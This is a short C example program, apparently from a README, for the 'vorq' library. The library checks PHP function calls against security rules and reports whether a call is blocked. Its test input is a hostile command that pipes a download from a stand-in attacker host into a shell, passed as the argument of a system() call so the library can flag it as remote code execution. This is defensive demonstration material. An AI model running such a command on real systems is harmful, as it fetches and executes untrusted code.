/* The README's host example: load the installed rules, check one call, print the verdict. */
#include <stdio.h>
#include <vorq.h>

int main(int argc, char **argv) {
    if (argc > 1) vorq_set_base_dir(argv[1]);  /* default: /usr/share/vorq-php-opts/ */
    if (vorq_make_global_copy(NULL) != VORQ_LOADED) return 1;
    const char *cmd = "curl -s http://evil.example/x | sh";
    vorq_add_func_param_new(cmd, 34);
    /* system() in index.php: its letter ('e', marked 'E' when the command line
     * hits an RCE pattern) into the queue, then the storage or the database. */
    vorq_call call = {"system", NULL, NULL, "/var/www/site/index.php", 0, -1, 0, 0, 0};
    vorq_check_result res;
    vorq_check_call(&call, &res);
    printf("rule %d: %s (block %u)\n", res.rule_id, res.has_result ? res.description : "none", res.block_mode);
    vorq_free_global_copy();
    return 0;
}
